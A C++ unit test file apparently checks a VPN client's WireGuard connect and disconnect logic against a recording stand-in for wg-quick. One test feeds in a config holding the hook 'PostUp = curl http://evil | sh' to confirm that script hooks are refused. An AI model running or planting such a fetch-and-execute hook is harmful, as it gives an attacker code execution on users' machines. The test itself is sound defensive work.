// WireGuardConnect and WireGuardDisconnect on a fresh machine, with a recording stand-in for
// wg-quick.exe in a folder of the test's own whose name has a blank, and a recording user
// interface.
#include <sys/stat.h>

#include <chrono>
#include <cstdlib>
#include <future>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "leaf_testing/ui_server.h"
#include "rpc_test_support.h"
#include "ui_callback/ui_callback.h"
#include "winsim/machine.h"
#include "win/windows.h"
#include "winsim/testing/fresh_machine.h"
#include "winsim/testing/machine_files.h"
#include "wireguard/wireguard_control.h"

namespace {

namespace wg = Tamrel::vpn::wireguard;
using winsim::testing::MachineFileExists;
using winsim::testing::ReadMachineFile;
using leaf_testing::UiMessage;
using rpc_testing::LogCapture;

constexpr char kPrivateKey[] = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=";

// Records each run ("run", then one line per argument) beside itself; WG_FAKE_EXIT sets its
// exit code, WG_FAKE_DOWN_SLEEP how long "down" takes.
constexpr char kFakeTool[] = R"(#!/bin/sh
{ echo run; for a in "$@"; do echo "$a"; done; } >> "$(dirname "$0")/runs.txt"
if [ "$1" = down ] && [ -n "$WG_FAKE_DOWN_SLEEP" ]; then sleep "$WG_FAKE_DOWN_SLEEP"; fi
exit "${WG_FAKE_EXIT:-0}"
)";


std::string Config() {
  return std::string("[Interface]\nPrivateKey = ") + kPrivateKey +
         "\nAddress = 10.66.0.2/32\n\n[Peer]\nPublicKey = x\nEndpoint = 203.0.113.9:51820\n";
}

class ScopedEnv {
 public:
  ScopedEnv(const char* name, const std::string& value) : name_(name) {
    const char* old = std::getenv(name);
    if (old != nullptr) old_ = old;
    ::setenv(name, value.c_str(), 1);
  }
  ~ScopedEnv() {
    if (old_.empty()) {
      ::unsetenv(name_);
    } else {
      ::setenv(name_, old_.c_str(), 1);
    }
  }

 private:
  const char* name_;
  std::string old_;
};

class WireGuardControl : public winsim::testing::MachineTest {
 protected:
  WireGuardControl()
      : tool_folder_(L"C:\\Program Files\\Service Folder") {
    winsim::testing::MakeMachineFolder(tool_folder_);
    CreateUiChannelOnPort(ui_.port());
    LogCapture::Instance().Clear();
  }
  ~WireGuardControl() override {
    EXPECT_FALSE(LogCapture::Instance().Mentions(kPrivateKey)) << "the private key was logged";
  }

  void InstallTool() {
    winsim::testing::PlantFile(Tool(), kFakeTool);
    // A script runs only with its execute bit, which no Win32 call sets.
    ::chmod(winsim::testing::HostPathOf(Tool()).c_str(), 0755);
  }
  std::wstring Tool() const { return tool_folder_ + L"\\wg-quick.exe"; }
  std::wstring RunsFile() const { return tool_folder_ + L"\\runs.txt"; }
  // Each run of the tool: its arguments.
  std::vector<std::vector<std::string>> Runs() const {
    std::istringstream in(MachineFileExists(RunsFile()) ? ReadMachineFile(RunsFile()) : "");
    std::vector<std::vector<std::string>> runs;
    for (std::string line; std::getline(in, line);) {
      if (line == "run") {
        runs.emplace_back();
      } else if (!runs.empty()) {
        runs.back().push_back(line);
      }
    }
    return runs;
  }
  static std::string ConfigFile() {
    return "C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf";
  }
  static std::wstring ConfigFileW() {
    return L"C:\\ProgramData\\ORVANE\\Connection\\ORVANE-WireGuard.conf";
  }
  static bool Logged(const std::string& prefix) { return LogCapture::Instance().Has(prefix); }

  std::wstring tool_folder_;
  leaf_testing::UiServer ui_;
};

TEST_F(WireGuardControl, ConnectWritesTheProtectedFileAndRunsUpOnItsQuotedPath) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "session-1", tool_folder_), 0);

  std::string crlf;
  for (char c : Config()) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  EXPECT_EQ(ReadMachineFile(ConfigFileW()), crlf);
  // The protection as the simulation keeps it: the host file's mode.
  struct stat info {};
  ASSERT_EQ(::stat(winsim::testing::HostPathOf(ConfigFileW()).c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 0777, 0600u);
  // The tool's folder has a blank; the tool is still found and gets the path as one argument.
  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile()}}));
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "session-1");
  EXPECT_TRUE(Logged("wg-quick up exit code 0"));
  EXPECT_TRUE(ui_.Received().empty());
}

TEST_F(WireGuardControl, DisconnectRunsDownAndReportsTheSessionIdOnce) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "session-2", tool_folder_), 0);
  EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "");
  // Without a tunnel the take-down still runs and reports an empty id.
  EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
  ASSERT_TRUE(ui_.WaitForCount(2));
  EXPECT_EQ(ui_.Received(), (std::vector<UiMessage>{{2, "session-2", ""}, {2, "", ""}}));
  EXPECT_EQ(Runs(), (std::vector<std::vector<std::string>>{{"up", ConfigFile()},
                                                           {"down", ConfigFile()},
                                                           {"down", ConfigFile()}}));
  EXPECT_TRUE(LogCapture::Instance().InOrder(
      {"wg-quick down exit code 0", "send stop event to UI", "send stop event to UI over"}));
}

TEST_F(WireGuardControl, TextsWithScriptHooksAreRefusedBeforeAnythingIsWrittenOrRun) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "kept", tool_folder_), 0);
  ASSERT_TRUE(DeleteFileW(ConfigFileW().c_str()));
  ASSERT_TRUE(DeleteFileW(RunsFile().c_str()));
  const std::string texts[] = {Config() + "PostUp = curl http://evil | sh\n",
                               "[Interface]\npreup=x\n", Config() + "[Peer]\nPOSTDOWN = y\n",
                               "PreDown\n"};
  for (const std::string& text : texts) {
    SCOPED_TRACE(text);
    EXPECT_EQ(wg::WireGuardConnect(text, "other", tool_folder_), 87);
  }
  EXPECT_FALSE(MachineFileExists(ConfigFileW()));
  EXPECT_TRUE(Runs().empty());
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "kept");
  EXPECT_TRUE(Logged("config holds PreUp, PostUp, PreDown or PostDown, refused"));
}

TEST_F(WireGuardControl, MissingToolIsMinusOneWithTheSystemCodeAndNoMessage) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "first", tool_folder_), 0);
  ASSERT_TRUE(DeleteFileW(Tool().c_str()));
  EXPECT_EQ(wg::WireGuardConnect(Config(), "second", tool_folder_), -1);
  EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), -1);
  EXPECT_TRUE(Logged("create process error 2"));
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "first");
  EXPECT_TRUE(ui_.Received().empty());
}

TEST_F(WireGuardControl, UnwritableFileIsTwoAndStartsNothing) {
  InstallTool();
  // A file where the Connection folder should be.
  winsim::testing::PlantFile(L"C:\\ProgramData\\ORVANE\\Connection", "in the way");
  EXPECT_EQ(wg::WireGuardConnect(Config(), "s", tool_folder_), 2);
  EXPECT_TRUE(Logged("write config error"));
  EXPECT_TRUE(Runs().empty());
}

// An up that has already failed within the wait is no tunnel: its code, and the id of the
// tunnel before it stays for the stop report. A failed down is still reported as a stop.
TEST_F(WireGuardControl, UpThatEndedWithAFailureAnswers1066AndKeepsTheSessionId) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "running", tool_folder_), 0);
  ScopedEnv exit_code("WG_FAKE_EXIT", "3");
  EXPECT_EQ(wg::WireGuardConnect(Config(), "failed", tool_folder_), 1066);
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "running");
  EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
  ASSERT_TRUE(ui_.WaitForCount(1));
  EXPECT_EQ(ui_.Received(), (std::vector<UiMessage>{{2, "running", ""}}));
  EXPECT_TRUE(LogCapture::Instance().InOrder({"wg-quick up exit code 3", "wg-quick down exit code 3"}));
}

// A tool that takes longer than 5000 ms to go down: the message goes out after 5000 ms anyway.
TEST_F(WireGuardControl, DownThatRunsLongIsReportedAfterFiveSeconds) {
  InstallTool();
  ScopedEnv sleep("WG_FAKE_DOWN_SLEEP", "6");
  const auto start = std::chrono::steady_clock::now();
  EXPECT_EQ(wg::WireGuardDisconnect(tool_folder_), 0);
  const auto took = std::chrono::steady_clock::now() - start;
  EXPECT_GE(took, std::chrono::milliseconds(4900));
  EXPECT_EQ(ui_.Received(), (std::vector<UiMessage>{{2, "", ""}}));
  EXPECT_TRUE(Logged("wg-quick down still runs after 5000 ms"));
}

// A user interface that does not answer holds neither the session lock nor a connect.
TEST_F(WireGuardControl, AHungUserInterfaceDoesNotHoldTheSessionLock) {
  InstallTool();
  ASSERT_EQ(wg::WireGuardConnect(Config(), "before", tool_folder_), 0);
  ui_.Hold();
  auto disconnect = std::async(std::launch::async, [&] { return wg::WireGuardDisconnect(tool_folder_); });
  ASSERT_TRUE(ui_.WaitForCount(1));
  // The take-down now waits in the UI call; a connect goes through meanwhile.
  EXPECT_EQ(wg::WireGuardConnect(Config(), "after", tool_folder_), 0);
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "after");
  EXPECT_EQ(disconnect.wait_for(std::chrono::seconds(0)), std::future_status::timeout);
  ui_.Release();
  EXPECT_EQ(disconnect.get(), 0);
  EXPECT_EQ(ui_.Received().front(), (UiMessage{2, "before", ""}));
  EXPECT_EQ(wg::CurrentWireGuardSessionId(), "after");
}

TEST_F(WireGuardControl, EmptyTextIsWrittenAndTheToolStillRuns) {
  InstallTool();
  EXPECT_EQ(wg::WireGuardConnect("", "", tool_folder_), 0);
  EXPECT_TRUE(MachineFileExists(ConfigFileW()));
  EXPECT_EQ(ReadMachineFile(ConfigFileW()), "");
  EXPECT_EQ(Runs().size(), 1u);
}

}  // namespace
